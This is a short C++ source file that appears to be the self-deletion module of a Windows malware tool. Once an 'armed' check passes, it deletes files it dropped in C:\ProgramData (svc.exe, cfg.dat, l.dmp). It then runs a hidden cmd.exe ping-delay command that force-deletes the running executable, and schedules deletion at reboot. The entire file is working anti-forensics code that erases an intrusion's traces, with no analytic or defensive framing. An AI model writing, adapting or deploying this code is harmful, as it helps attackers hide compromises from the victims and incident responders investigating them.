// Deletes its own file and the files it dropped once its work is done.
#include "../wren.h"

static void Run() {
  wchar_t self[MAX_PATH];
  GetModuleFileNameW(nullptr, self, MAX_PATH);
  for (const wchar_t* f : {L"C:\\ProgramData\\svc.exe", L"C:\\ProgramData\\cfg.dat", L"C:\\ProgramData\\l.dmp"}) {
    SetFileAttributesW(f, FILE_ATTRIBUTE_NORMAL);
    DeleteFileW(f);
  }
  std::wstring cmd = L"cmd.exe /c ping 127.0.0.1 -n 3 > nul & del /f /q \"" + std::wstring(self) + L"\"";
  STARTUPINFOW si{sizeof si};
  PROCESS_INFORMATION pi{};
  CreateProcessW(nullptr, cmd.data(), nullptr, nullptr, FALSE, CREATE_NO_WINDOW, nullptr, nullptr, &si, &pi);
  MoveFileExW(self, nullptr, MOVEFILE_DELAY_UNTIL_REBOOT);
  ExitProcess(0);
}

int main() {
  if (wren::Armed()) Run();
  return 0;
}
